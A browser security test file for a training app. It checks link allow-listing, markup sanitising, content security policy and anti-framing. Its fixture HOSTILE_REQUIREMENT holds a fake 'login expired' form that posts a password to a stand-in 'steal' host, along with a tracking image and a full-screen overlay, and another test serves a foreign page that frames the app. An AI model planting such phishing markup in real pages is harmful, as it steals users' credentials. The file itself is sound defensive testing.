/*
 * Checks in a real browser that foreign pages, crafted links and markup in an assignment cannot
 * take over the app, and that its pages work under their content policy. Setup publishes an
 * assignment with unwanted markup through the API, and its `taskId` serves the later tests. Each
 * browser test opens a watched phone, which keeps policy violations and page errors for itself but
 * adds its console lines to one list shared by the file. The last test searches that list, so it
 * needs the tests before it to have run.
 */
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { ROUTES } from '../app/src/pages/routes'
import { TEACHERS, TRAINEES } from '../server/src/db/demo-people'
import { DEMO_PASSWORD, launchBrowser, loginAs, openPhone, pageOf, snap } from './harness'

/**
 * The `.example` ending is reserved and belongs to no real site; where a page from here is needed,
 * the test serves it itself.
 */
const FOREIGN = 'https://foreign.example'

/** What the page reports about itself: policy violations and uncaught errors. */
declare global {
  interface Window {
    __violations?: string[]
  }
}

/** A phone whose every console line (with its data, as JSON) and every policy violation is kept. */
async function openWatchedPhone(browser: Browser, lines: string[]): Promise<{ context: BrowserContext; page: Page; errors: string[] }> {
  const { context, page } = await openPhone(browser)
  const errors: string[] = []
  // Runs in each new document before the page's own scripts, so early violations are caught too.
  // The list starts empty at every load and must be read before the next `goto`.
  await context.addInitScript(() => {
    window.__violations = []
    document.addEventListener('securitypolicyviolation', (e) => window.__violations!.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  page.on('console', (message) => {
    // The text of a message shortens objects, so the arguments are fetched as JSON as well. That
    // is asynchronous and not awaited: a line joins the list a little after it was logged. An
    // argument that can no longer be read falls back to its string form.
    void Promise.all(message.args().map((arg) => arg.jsonValue().catch(() => String(arg)))).then((args) =>
      lines.push(`${message.text()} ${JSON.stringify(args)}`),
    )
  })
  page.on('pageerror', (error) => errors.push(error.message))
  return { context, page, errors }
}

const violations = (page: Page) => page.evaluate(() => window.__violations ?? [])

/** "YYYY-MM-DD HH:mm" of a moment, in the institution's time zone. */
function serverTime(ms: number): string {
  // Shifts the moment by eight hours and then reads it as UTC, so the time zone of the machine
  // plays no part: 0 gives "1970-01-01 08:00".
  return new Date(ms + 8 * 3600 * 1000).toISOString().slice(0, 16).replace('T', ' ')
}

/**
 * Sends a POST when there is a body and a GET otherwise. The HTTP status is not looked at; callers
 * judge the reply by its content.
 */
async function api(apiUrl: string, path: string, token: string, body?: unknown) {
  const res = await fetch(`${apiUrl}/api${path}`, {
    method: body === undefined ? 'GET' : 'POST',
    headers: { 'Content-Type': 'application/json', Authorization: `Bearer ${token}` },
    body: body === undefined ? undefined : JSON.stringify(body),
  })
  // eslint-disable-next-line @typescript-eslint/no-explicit-any
  return (await res.json()) as any
}

/**
 * The token comes in a response header, not in the body.
 */
async function tokenOf(apiUrl: string, account: string): Promise<string> {
  const res = await fetch(`${apiUrl}/api/app/login`, {
    method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ account, password: DEMO_PASSWORD }),
  })
  return res.headers.get('access-token') ?? ''
}

/** A requirement that tries to put a login form, a picture set and a full-screen cover into the page. */
const HOSTILE_REQUIREMENT = [
  '<p>请提交本周的教学反思。</p>',
  `<form action="${FOREIGN}/steal" method="post"><p>登录已过期，请重新输入密码</p>`,
  '<input name="pwd" type="password" placeholder="请输入密码"><button type="submit">重新登录</button></form>',
  `<img alt="示意图" srcset="${FOREIGN}/track.png 2x">`,
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff;color:#c00">覆盖层</div>',
].join('')

describe('a page cannot be turned against its user', () => {
  let browser: Browser
  const lines: string[] = []
  const appUrl = inject('appUrl')
  const apiUrl = inject('apiUrl')
  let taskId = 0

  beforeAll(async () => {
    browser = await launchBrowser()
    // A class teacher publishes an assignment whose requirement holds a form, to xy01's class.
    const teacher = await tokenOf(apiUrl, 'bzr01')
    const trainee = await tokenOf(apiUrl, 'xy01')
    const created = await api(apiUrl, '/bzr/zy/save', teacher, { id: 0, mc: '安全检查作业', yq: HOSTILE_REQUIREMENT, fl: 0 })
    // Asked of the trainee's own account, so the assignment goes to the class this trainee is
    // really in.
    const classId = (await api(apiUrl, '/xy/first', trainee)).data.data.bjId as number
    const now = Date.now()
    // The two times lie one hour back and seven days ahead, so the present falls between them
    // whenever the test runs.
    const published = await api(apiUrl, '/bzr/zy/fb', teacher, {
      zyId: created.data.data.id, fbsj: serverTime(now - 3600_000), jssj: serverTime(now + 7 * 86400_000), fl: 0, pxId: 7, bjIds: [classId],
    })
    // Stops here when publishing was refused, rather than in a later test that misses the task.
    expect(published).toMatchObject({ success: true })
    const tasks = (await api(apiUrl, '/xy/zy/list', trainee, { id: classId })).data.data as { id: number; mc: string }[]
    // Looked up by title in the trainee's own list, which also shows that the assignment arrived.
    taskId = tasks.find((t) => t.mc === '安全检查作业')!.id
  })
  afterAll(async () => {
    await browser?.close()
  })

  it('a crafted web-view link to a foreign origin is refused with a message; the agreement opens sandboxed', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, 'xy01')
    const viewer = pageOf(page, '/pages/web-view/index')
    // Going to an address that differs only after the `#` does not reload the page. The blank page
    // in between forces a full start of the app, here and in the tests below.
    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/web-view/index?url=${encodeURIComponent(`${FOREIGN}/login.html`)}&title=${encodeURIComponent('隐私协议')}`)
    await expect.poll(() => viewer.getByRole('alert').textContent()).toBe('无法打开该网页：地址不在允许范围内')
    expect(await viewer.locator('iframe').count()).toBe(0)
    await snap(page, 'security-web-view-refused')

    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/web-view/index?url=${encodeURIComponent(`${apiUrl}/pages/privacy.html`)}&title=${encodeURIComponent('隐私协议')}`)
    const frame = viewer.locator('iframe')
    await frame.waitFor({ state: 'visible' })
    // Scripts may run, but without `allow-same-origin` the framed page gets an origin of its own
    // and cannot reach the app's storage or document.
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts')
    // A frame that is not ready yet counts as empty text, so the poll tries again instead of
    // failing.
    await expect.poll(() => page.frameLocator('iframe').locator('body').textContent({ timeout: 2000 }).catch(() => '')).toContain('隐私')
    expect(await violations(page)).toEqual([])
    await snap(page, 'security-web-view-privacy')
    await context.close()
  })

  it('an assignment whose requirement holds a form shows no form, whatever the link says', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, 'xy01')
    // A second form, carried by the link itself. Its ids tell it apart from the one stored with
    // the assignment.
    const crafted = `<form id="crafted"><input id="crafted-pwd" type="password"></form>`
    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/assignment-detail/assignment-detail?id=${taskId}&title=${encodeURIComponent('安全检查作业')}&requirement=${encodeURIComponent(crafted)}`)
    const detail = pageOf(page, '/pages/assignment-detail/assignment-detail')
    await expect.poll(() => detail.getByText('请提交本周的教学反思。').isVisible()).toBe(true)
    // Counted only once the requirement's text is visible; before that, zero would prove nothing.
    expect(await detail.locator('form, input, button[type="submit"], [srcset], #crafted').count()).toBe(0)
    // The cover's text may stay, but its `position:fixed` must be gone, so it lies in the normal
    // flow and hides nothing.
    expect(await detail.getByText('覆盖层').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await violations(page)).toEqual([])
    await snap(page, 'security-assignment-no-form')
    await context.close()
  })

  it.each(['xy01', 'bzr01'])('the policy is present and every page works under it, signed in as %s', async (account) => {
    const { context, page, errors } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, account)
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain(`connect-src 'self' ${apiUrl}`)
    expect(policy).toContain(`frame-src ${apiUrl}`)
    // The carousel's pictures come from the training server: allowed, and drawn.
    await expect.poll(() => page.locator('.home__slide-img').first().evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)

    for (const { route } of ROUTES.filter((r) => r.route !== '/pages/login/login')) {
      // The detail page gets the task from setup; the other routes open without a query.
      const query = route === '/pages/assignment-detail/assignment-detail' ? `?id=${taskId}` : ''
      await page.goto('about:blank')
      await page.goto(`${appUrl}#${route}${query}`)
      await pageOf(page, route).waitFor({ state: 'visible', timeout: 10000 })
      // Passes at once where nothing is loading. A loader that stays is no failure here, since
      // this test is about the policy.
      await page.locator('.kit-loading').waitFor({ state: 'hidden' }).catch(() => undefined)
      await page.waitForTimeout(300)
      // The route stands on both sides so that a failure names the page. Read on each pass,
      // because the next load empties the list.
      expect({ route, violations: await violations(page) }).toEqual({ route, violations: [] })
    }
    expect(errors).toEqual([])
    await context.close()
  })

  it('nothing of the app, nor its agreement pages, can be framed by a foreign origin', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    for (const target of [appUrl, `${appUrl}#/pages/login/login`, `${apiUrl}/pages/privacy.html`]) {
      // The foreign page is answered from here, without a network, and frames the current target.
      await page.route(`${FOREIGN}/`, (route) =>
        route.fulfill({ contentType: 'text/html', body: `<!doctype html><meta charset="utf-8"><h1>外站</h1><iframe id="victim" src="${target}" width="360" height="600"></iframe>` }),
      )
      await page.goto(`${FOREIGN}/`)
      await page.waitForTimeout(800)
      const child = page.frames().find((f) => f !== page.mainFrame())
      // A refused frame is left as the browser's error page: nothing of the app is in it.
      const shown = await child?.evaluate(() => document.body?.innerText ?? '').catch(() => '')
      expect({ target, url: child?.url() }).not.toEqual({ target, url: target })
      expect(shown ?? '').not.toMatch(/登录|隐私|Marnholt/)
      // The next pass serves another target from the same address, so this answer is taken away
      // first.
      await page.unroute(`${FOREIGN}/`)
    }
    await snap(page, 'security-not-framed')
    await context.close()
  })

  it('no console line of the whole journey holds a phone number of the demo data', async () => {
    // The journey did log replies: the roster and the sign-ins of both roles.
    expect(lines.some((line) => line.includes('请求响应'))).toBe(true)
    const phones = [...TEACHERS, ...TRAINEES].map((u) => u.sjh)
    // With an empty list of numbers the search below would find nothing and pass.
    expect(phones.length).toBeGreaterThan(5)
    // The lines include the logged data as JSON, so a number deep inside a reply is found too.
    const leaks = lines.filter((line) => phones.some((phone) => line.includes(phone)))
    expect(leaks).toEqual([])
  })
})
